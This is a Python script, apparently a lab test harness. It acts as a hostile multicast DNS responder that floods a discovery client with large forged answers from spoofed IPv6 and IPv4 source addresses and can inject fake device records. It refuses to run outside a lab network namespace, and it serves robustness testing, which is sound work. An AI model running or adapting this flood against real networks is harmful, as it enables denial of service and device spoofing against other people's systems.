#!/usr/bin/env python3
"""A hostile multicast DNS responder for the lab: once it has seen a one-shot
query for _http._tcp.local (from a port other than 5353), it floods the
querier with answers from port 5353, at a given rate, for a given time.

Over IPv6 every answer comes from a sender address of its own (forged
link-local addresses fe80::f:..., sent with IPV6_FREEBIND, so none has to
exist), unless --senders bounds their number; over IPv4 from the interface's
own address, or with --forged-ipv4 N from N forged addresses of the lab's /16
that no device has (10.77.200.0 on, in turn; sent with IP_TRANSPARENT). By
default an answer holds --records bare records (12 bytes each, 680 make a
datagram of about 8 KB) and names no supported model, so it starts no device
query; --supported adds a TXT record of a supported model and the
namespace's own IPv4 address as its A record (one device, queried once,
answering nothing). --supported-every K does so for every K-th answer only
(1: every one), with the answer's own IPv4 sender as its A record and a
serial of that sender's own: with --forged-ipv4, each forged sender is a
device of its own that never answers its query.

    mdnsflood.py [--interface eth0] [--rate 10000] [--seconds 30]
                 [--records 680] [--senders 0] [--families both|ipv4|ipv6]
                 [--supported] [--forged-ipv4 0] [--supported-every 0]

First line on stdout: {"ok":true,"event":"ready"}; once the flood has run:
{"event":"done","sent":N,"seconds":S}. SIGTERM ends it early (with the done
line). Refused outside a lab network namespace.
"""

import argparse
import ipaddress
import json
import os
import select
import signal
import socket
import struct
import sys
import time

from mdns import PORT, in_lab_namespace, join_groups, receive_service_query

TYPE_NULL, TYPE_TXT, TYPE_A = 10, 16, 1
IP_TRANSPARENT = getattr(socket, "IP_TRANSPARENT", 19)  # Linux's numbers
IP_PKTINFO = getattr(socket, "IP_PKTINFO", 8)
FORGED_IPV4_BASE = int(ipaddress.IPv4Address("10.77.200.0"))


def labels(name):
    out = b""
    for label in name.split("."):
        raw = label.encode()
        out += bytes([len(raw)]) + raw
    return out + b"\0"


def bare_records(records):
    """`records` bare records whose owner names all point at the first one."""
    if records <= 0:
        return b""
    first = 12
    body = labels("flood.local") + struct.pack("!HHIH", TYPE_NULL, 1, 120, 0)
    pointer = struct.pack("!H", 0xC000 | first) + struct.pack("!HHIH", TYPE_NULL, 1, 120, 0)
    return body + pointer * (records - 1)


def supported_records(serial, ipv4):
    """A device's TXT record of a supported model and its A record."""
    txt = b"".join(bytes([len(t)]) + t for t in
                   (b"SN=%d" % serial, b"MT=9900001", b"domain=Flood"))
    return (labels("Zarn 2 LAN DINrail 4TE %d._http._tcp.local" % serial)
            + struct.pack("!HHIH", TYPE_TXT, 1, 120, len(txt)) + txt
            + labels("zarn-%d.local" % serial) + struct.pack("!HHIH", TYPE_A, 1, 120, 4)
            + socket.inet_aton(ipv4))


def flood_answer(records, bare, supported=None):
    """A response of `records` bare records (`bare`, from bare_records) and,
    given as (serial, ipv4), a supported device's TXT and A record."""
    body, count = bare, max(records, 0)
    if supported is not None:
        body += supported_records(*supported)
        count += 2
    return struct.pack("!HHHHHH", 0, 0x8400, 0, count, 0, 0) + body


def own_ipv4(interface):
    """The first IPv4 address of the interface, from `ip`'s output."""
    import subprocess
    out = subprocess.run(["ip", "-4", "-o", "addr", "show", "dev", interface],
                         capture_output=True, text=True, check=True).stdout.split()
    for i, word in enumerate(out):
        if word == "inet":
            return out[i + 1].split("/")[0]
    raise RuntimeError("no IPv4 address on " + interface)


def main(argv):
    p = argparse.ArgumentParser(description=__doc__)
    p.add_argument("--interface", default="eth0")
    p.add_argument("--rate", type=float, default=10000.0, help="answers per second")
    p.add_argument("--seconds", type=float, default=30.0)
    p.add_argument("--records", type=int, default=680)
    p.add_argument("--senders", type=int, default=0, help="forged IPv6 senders to rotate (0: all new)")
    p.add_argument("--families", choices=("both", "ipv4", "ipv6"), default="both")
    p.add_argument("--supported", action="store_true",
                   help="every answer names a supported model, the interface's IPv4 address its A record")
    p.add_argument("--forged-ipv4", type=int, default=0,
                   help="forged IPv4 senders to rotate, from 10.77.200.0 on (0: the interface's own address)")
    p.add_argument("--supported-every", type=int, default=0,
                   help="every K-th answer names a supported model, its own IPv4 sender its A record (0: none)")
    args = p.parse_args(argv)
    if args.forged_ipv4 < 0 or args.forged_ipv4 > 0xFFFF - (FORGED_IPV4_BASE & 0xFFFF) or args.supported_every < 0:
        p.error("--forged-ipv4 takes 0 to %d, --supported-every 0 or more" % (0xFFFF - (FORGED_IPV4_BASE & 0xFFFF)))

    stop = []
    signal.signal(signal.SIGTERM, lambda *_: stop.append(True))
    try:
        if not in_lab_namespace():
            raise RuntimeError("the flood runs only inside a lab network namespace")
        index = socket.if_nametoindex(args.interface)
        address = own_ipv4(args.interface)
        bare = bare_records(args.records)
        plain = flood_answer(args.records, bare, (9900001, address) if args.supported else None)
        v4, v6 = join_groups(index, freebind=True)
        if args.forged_ipv4:
            v4.setsockopt(socket.IPPROTO_IP, IP_TRANSPARENT, 1)
        for sock in (v4, v6):
            sock.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    except Exception as error:
        print(json.dumps({"ok": False, "event": "failed", "error": "%s: %s" % (type(error).__name__, error)}),
              flush=True)
        sys.exit(2)
    print(json.dumps({"ok": True, "event": "ready"}), flush=True)

    queriers = {}  # family -> (socket, target)
    wanted = {"both": (4, 6), "ipv4": (4,), "ipv6": (6,)}[args.families]
    sent = 0
    started = None
    base = int(ipaddress.IPv6Address("fe80::f:0:0"))
    while not stop:
        now = time.monotonic()
        if started is not None and now - started >= args.seconds:
            break
        ready, _, _ = select.select([v4, v6], [], [], 0 if queriers else 0.5)
        for sock in ready:
            try:
                query = receive_service_query(sock)
            except OSError:
                continue
            family = 6 if sock is v6 else 4
            if query is None or query[2][1] == PORT or family not in wanted:
                continue
            sender = query[2]
            queriers[family] = (sock, sender)
            if started is None:
                started = time.monotonic()
        if not queriers:
            continue
        due = int(args.rate * (time.monotonic() - started)) - sent
        targets = list(queriers.values())
        for _ in range(max(0, min(due, 1000))):
            sock, target = targets[sent % len(targets)]
            try:
                if sock is v6:
                    n = sent % args.senders if args.senders > 0 else sent
                    answer = plain
                    if args.supported_every and sent % args.supported_every == 0:
                        answer = flood_answer(args.records, bare, (9900001, address))
                    source = ipaddress.IPv6Address(base + n + 1)
                    info = source.packed + struct.pack("@I", index)
                    sock.sendmsg([answer], [(socket.IPPROTO_IPV6, socket.IPV6_PKTINFO, info)], 0, target)
                else:
                    n = sent % args.forged_ipv4 if args.forged_ipv4 else 0
                    source = str(ipaddress.IPv4Address(FORGED_IPV4_BASE + n)) if args.forged_ipv4 else address
                    answer = plain
                    if args.supported_every and sent % args.supported_every == 0:
                        answer = flood_answer(args.records, bare, (9900001 + n, source))
                    if args.forged_ipv4:
                        info = struct.pack("@i4s4s", index, socket.inet_aton(source), bytes(4))
                        sock.sendmsg([answer], [(socket.IPPROTO_IP, IP_PKTINFO, info)], 0, target)
                    else:
                        sock.sendto(answer, target)
            except OSError:
                pass
            sent += 1
        if due <= 0:
            time.sleep(0.001)
    seconds = time.monotonic() - started if started is not None else 0.0
    print(json.dumps({"event": "done", "sent": sent, "seconds": round(seconds, 3)}), flush=True)


if __name__ == "__main__":
    main(sys.argv[1:])
